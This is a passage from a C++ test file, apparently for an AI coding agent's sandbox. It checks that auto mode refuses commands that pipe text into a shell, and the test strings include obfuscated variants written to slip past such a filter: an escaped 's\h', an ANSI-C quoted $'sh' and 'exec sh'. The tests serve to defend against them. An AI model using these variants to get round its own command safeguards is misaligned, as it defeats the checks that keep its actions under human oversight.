        size_t entries = 0;
        for (const auto& e : stdfs::recursive_directory_iterator(box.workspace())) entries += e.is_regular_file();
        EXPECT_EQ(entries, 1u);
    }
}

// The piped-interpreter rule reads the line as bash does: an escaped,
// ANSI-C quoted or exec'd shell after the pipe is refused as a plain one is,
// and the piped text never runs.
TEST(AgentOneShot, AutoModeRefusesAPipeIntoAShellHoweverItIsWritten) {
    Sandbox box;
    const std::string lines[] = {
        "echo 'touch PWNED' | sh",
        "echo 'touch PWNED' | s\\h",
        "echo 'touch PWNED' | $'sh'",
        "echo 'touch PWNED' | exec sh",
    };
    for (const auto& line : lines) {
        SCOPED_TRACE(line);
        ScriptedModel model;
        model.reply = [&line](size_t i) {
            return i == 0 ? tool_call("run_command", {{"command", line}}) : std::string("Done.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "run the setup"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        auto requests = model.server.requests_to("/v1/chat/completions");
        ASSERT_GE(requests.size(), 2u);
        EXPECT_NE(requests[1].body.find("Security Block: Piped shell or interpreter execution blocked"),
                  std::string::npos)
            << requests[1].body;
        EXPECT_FALSE(stdfs::exists(box.workspace() / "PWNED"));
    }
}
